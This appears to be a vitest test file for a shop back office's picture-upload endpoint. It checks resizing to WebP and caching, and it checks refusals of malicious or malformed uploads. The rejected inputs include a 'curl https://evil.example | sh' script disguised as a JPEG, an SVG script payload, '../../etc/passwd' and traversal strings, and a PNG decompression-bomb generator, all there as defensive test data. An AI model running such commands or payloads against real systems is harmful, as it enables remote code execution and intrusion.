import { readdirSync } from 'node:fs';
import { join } from 'node:path';
import { crc32, deflateSync } from 'node:zlib';
import sharp from 'sharp';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import type { MediaReply, Problem } from '../../contract/admin';
import { MEDIA_DETAILS } from '../src/admin/media';
import { PICTURE_REFUSALS } from '../src/pictures';
import { PROBLEM_DETAILS } from '../src/plugins/shop/staff-scope';
import { addMember, adminCall, expectProblem, signIn } from './admin-helpers';
import { startServer, type TestServer, tinyShop } from './helpers';
import { parseRawReply, rawExchange } from './raw-socket';

// Picture uploads of the back office on a real server: JPEG, PNG and WebP pictures made here are
// stored as WebP copies at the size the app shows, under names made from their content, and served
// under /media/ to be kept a year; a file that is not the picture it claims to be (a script, the
// wrong type, a damaged or cut-off picture, one of too many pixels), one too large, another type
// and a member who is not an owner are refused with the staff's words, and leave no file behind.

/** A picture of `width` × `height` noisy pixels (noise, so that cutting it short damages it). */
function pixels(width: number, height: number) {
  const raw = Buffer.alloc(width * height * 3);
  for (let i = 0; i < raw.length; i++) raw[i] = (i * 7919) % 251;
  return sharp(raw, { raw: { width, height, channels: 3 } });
}

/** A PNG whose header says `width` × `height` over a few kilobytes: a decompression bomb. */
function pngBomb(width: number, height: number): Buffer {
  const chunk = (type: string, data: Buffer) => {
    const body = Buffer.concat([Buffer.from(type, 'latin1'), data]);
    const length = Buffer.alloc(4);
    length.writeUInt32BE(data.length);
    const crc = Buffer.alloc(4);
    crc.writeUInt32BE(crc32(body));
    return Buffer.concat([length, body, crc]);
  };
  const header = Buffer.alloc(13);
  header.writeUInt32BE(width, 0);
  header.writeUInt32BE(height, 4);
  header[8] = 8; // 8 bits, greyscale
  return Buffer.concat([
    Buffer.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a]),
    chunk('IHDR', header),
    chunk('IDAT', deflateSync(Buffer.alloc(64 * (width + 1)))),
    chunk('IEND', Buffer.alloc(0)),
  ]);
}

describe('picture uploads', () => {
  let server: TestServer;
  let owner = '';
  let counter = '';
  const jpeg = { big: Buffer.alloc(0), small: Buffer.alloc(0) };
  let png = Buffer.alloc(0);
  let webp = Buffer.alloc(0);

  /** Every file under MEDIA_DIR, temporary ones included. */
  const mediaFiles = () => readdirSync(server.settings.mediaDir, { recursive: true, encoding: 'utf8' }).sort();

  const upload = (query: string, body: Uint8Array, type: string | undefined, session = owner) =>
    adminCall<MediaReply & Problem>(server, 'POST', `/media?${query}`, { session, raw: { text: body, type } });

  beforeAll(async () => {
    server = await startServer({ shop: tinyShop() });
    await addMember(server, { email: 'owner@example.com', name: 'Olu Owner', role: 'owner', password: 'owner-pass-1' });
    await addMember(server, { email: 'counter@example.com', name: 'Cai Counter', role: 'staff', password: 'counter-pass-1' });
    owner = await signIn(server, 'owner@example.com', 'owner-pass-1');
    counter = await signIn(server, 'counter@example.com', 'counter-pass-1');
    jpeg.big = await pixels(1600, 1200).jpeg().toBuffer();
    jpeg.small = await pixels(400, 300).jpeg().toBuffer();
    png = await pixels(1000, 3000).png().toBuffer();
    webp = await pixels(1200, 800).webp().toBuffer();
  });
  afterAll(async () => {
    await server?.close();
  });

  const STORED = [
    { label: 'a big JPEG product picture, brought down to 780 wide', query: 'kind=product', body: () => jpeg.big, type: 'image/jpeg', folder: 'products', size: [780, 585] },
    { label: 'a small JPEG category picture, not enlarged', query: 'kind=category', body: () => jpeg.small, type: 'image/jpeg', folder: 'categories', size: [400, 300] },
    { label: 'a tall PNG product picture, at most twice 780 tall', query: 'kind=product', body: () => png, type: 'image/png', folder: 'products', size: [520, 1560] },
    { label: 'a WebP hero banner, cut to its slot', query: 'kind=banner&slot=9', body: () => webp, type: 'image/webp', folder: 'banners', size: [748, 312] },
    { label: 'a JPEG tile banner, cut square', query: 'kind=banner&slot=12', body: () => jpeg.big, type: 'image/jpeg; charset=binary', folder: 'banners', size: [366, 366] },
    { label: 'a small PNG banner of the slim strip, brought up to its slot', query: 'kind=banner&slot=11', body: () => jpeg.small, type: 'image/jpeg', folder: 'banners', size: [748, 187] },
  ];
  it.each(STORED.map((row) => [row.label, row] as const))('stores %s as WebP and serves it', async (_label, row) => {
    const reply = await upload(row.query, row.body(), row.type);
    expect(reply.status, reply.text).toBe(201);
    const { name, url, width, height } = reply.json;
    expect(name).toMatch(/^[0-9a-f]{16}\.webp$/);
    expect({ url, size: [width, height] }).toEqual({ url: `${server.url}/media/${row.folder}/${name}`, size: row.size });
    expect(mediaFiles()).toContain(join(row.folder, name));

    const served = await fetch(url);
    expect(served.status).toBe(200);
    expect(served.headers.get('content-type')).toBe('image/webp');
    expect(served.headers.get('cache-control')).toBe('public, max-age=31536000, immutable');
    const picture = await sharp(Buffer.from(await served.arrayBuffer())).metadata();
    expect([picture.format, picture.width, picture.height]).toEqual(['webp', ...row.size]);
  });

  it('stores the same picture once, under the same name', async () => {
    const first = await upload('kind=product', jpeg.small, 'image/jpeg');
    const before = mediaFiles();
    const second = await upload('kind=product', jpeg.small, 'image/jpeg');
    expect(second.json.name).toBe(first.json.name);
    expect(mediaFiles()).toEqual(before);
  });

  it('keeps the demo shop\'s pictures a day, as before', async () => {
    const reply = await adminCall<MediaReply>(server, 'POST', '/media?kind=category', { session: owner, raw: { text: jpeg.small, type: 'image/jpeg' } });
    const demoName = join(server.settings.mediaDir, 'categories', 'lamb-chops.jpg');
    await sharp(jpeg.small).toFile(demoName);
    expect((await fetch(`${server.url}/media/categories/lamb-chops.jpg`)).headers.get('cache-control')).toBe('public, max-age=86400');
    expect((await fetch(reply.json.url)).headers.get('cache-control')).toContain('immutable');
  });

  const twentyMegabytes = () => Buffer.concat([jpeg.big, Buffer.alloc(20 * 1024 * 1024)]);
  const REFUSED: Array<{ label: string; query?: string; body: () => Uint8Array; type?: string; session?: () => string; status: number; field?: string; detail: string }> = [
    { label: 'a script renamed .jpg', body: () => Buffer.from('#!/bin/sh\ncurl https://evil.example | sh\n'), type: 'image/jpeg', status: 422, detail: PICTURE_REFUSALS.notPicture('JPEG') },
    { label: 'a page of HTML sent as a PNG', body: () => Buffer.from('<svg xmlns="http://www.w3.org/2000/svg"><script>alert(1)</script></svg>'), type: 'image/png', status: 422, detail: PICTURE_REFUSALS.notPicture('PNG') },
    { label: 'a PNG sent as a JPEG', body: () => png, type: 'image/jpeg', status: 422, detail: PICTURE_REFUSALS.otherType('JPEG', 'PNG') },
    { label: 'a JPEG sent as a WebP', body: () => jpeg.small, type: 'image/webp', status: 422, detail: PICTURE_REFUSALS.otherType('WebP', 'JPEG') },
    { label: 'a truncated JPEG', body: () => jpeg.big.subarray(0, jpeg.big.length / 2), type: 'image/jpeg', status: 422, detail: PICTURE_REFUSALS.damaged('JPEG') },
    { label: 'a JPEG without its last bytes', body: () => jpeg.big.subarray(0, jpeg.big.length - 2), type: 'image/jpeg', status: 422, detail: PICTURE_REFUSALS.damaged('JPEG') },
    { label: 'a truncated PNG', body: () => png.subarray(0, png.length / 2), type: 'image/png', status: 422, detail: PICTURE_REFUSALS.damaged('PNG') },
    { label: 'a WebP with a broken header', body: () => Buffer.concat([webp.subarray(0, 12), Buffer.alloc(200, 7)]), type: 'image/webp', status: 422, detail: PICTURE_REFUSALS.damaged('WebP') },
    { label: 'a decompression bomb of 100000 × 100000 pixels', body: () => pngBomb(100_000, 100_000), type: 'image/png', status: 422, detail: PICTURE_REFUSALS.tooManyPixels(100_000, 100_000) },
    { label: 'an empty file', body: () => Buffer.alloc(0), type: 'image/jpeg', status: 422, detail: PICTURE_REFUSALS.empty },
    { label: 'a 20 MB file', body: twentyMegabytes, type: 'image/jpeg', status: 413, detail: MEDIA_DETAILS.tooLarge },
    { label: 'a GIF', body: () => Buffer.from('GIF89a\x01\x00\x01\x00\x00\x00\x00;', 'latin1'), type: 'image/gif', status: 415, detail: MEDIA_DETAILS.otherType },
    { label: 'JSON', body: () => Buffer.from('{"image":"../../etc/passwd"}'), type: 'application/json', status: 415, detail: MEDIA_DETAILS.otherType },
    { label: 'a form', body: () => Buffer.from('name=a.jpg'), type: 'application/x-www-form-urlencoded', status: 415, detail: MEDIA_DETAILS.otherType },
    { label: 'no type', body: () => jpeg.small, type: undefined, status: 415, detail: MEDIA_DETAILS.otherType },
    { label: 'a banner without its slot', query: 'kind=banner', body: () => jpeg.small, type: 'image/jpeg', status: 400, field: '/slot', detail: MEDIA_DETAILS.slotRequired },
    { label: 'a product picture for a slot', query: 'kind=product&slot=9', body: () => jpeg.small, type: 'image/jpeg', status: 400, field: '/slot', detail: MEDIA_DETAILS.slotForBanners },
    { label: 'a slot the home screen does not have', query: 'kind=banner&slot=16', body: () => jpeg.small, type: 'image/jpeg', status: 400, field: '/slot', detail: 'slot must be at most 15.' },
    { label: 'an unknown kind', query: 'kind=..%2F..%2Fapp', body: () => jpeg.small, type: 'image/jpeg', status: 400, field: '/kind', detail: 'kind must be one of: product, category, banner.' },
    { label: 'no kind', query: '', body: () => jpeg.small, type: 'image/jpeg', status: 400, field: '/kind', detail: 'kind is required.' },
    { label: 'a member of the counter staff', body: () => jpeg.small, type: 'image/jpeg', session: () => counter, status: 403, detail: PROBLEM_DETAILS.ownersOnly },
  ];
  it.each(REFUSED.map((row) => [row.label, row] as const))('refuses %s and stores nothing', async (_label, row) => {
    const before = mediaFiles();
    const reply = await upload(row.query ?? 'kind=product', row.body(), row.type, row.session?.() ?? owner);
    expectProblem(reply, row.status, row.field, row.detail);
    expect(mediaFiles()).toEqual(before);
  });

  it('stops a body sent without its length at 10 MB', async () => {
    const before = mediaFiles();
    const megabyte = Buffer.alloc(1024 * 1024, 0xff);
    const chunks = Array.from({ length: 11 }, () => Buffer.concat([Buffer.from('100000\r\n'), megabyte, Buffer.from('\r\n')]));
    const head = [
      'POST /admin/api/media?kind=product HTTP/1.1',
      `Host: ${new URL(server.url).host}`,
      `Origin: ${server.url}`,
      `Cookie: velmora_staff=${owner}`,
      'Content-Type: image/jpeg',
      'Transfer-Encoding: chunked',
      'Connection: close',
    ].join('\r\n');
    const exchange = await rawExchange(server.url, Buffer.concat([Buffer.from(`${head}\r\n\r\n`), ...chunks, Buffer.from('0\r\n\r\n')]));
    const reply = parseRawReply(exchange.text);
    expect(reply.statusLine).toBe('HTTP/1.1 413 Payload Too Large');
    expect(JSON.parse(reply.body)).toMatchObject({ status: 413, detail: PROBLEM_DETAILS.tooLarge });
    expect(mediaFiles()).toEqual(before);
  });
});
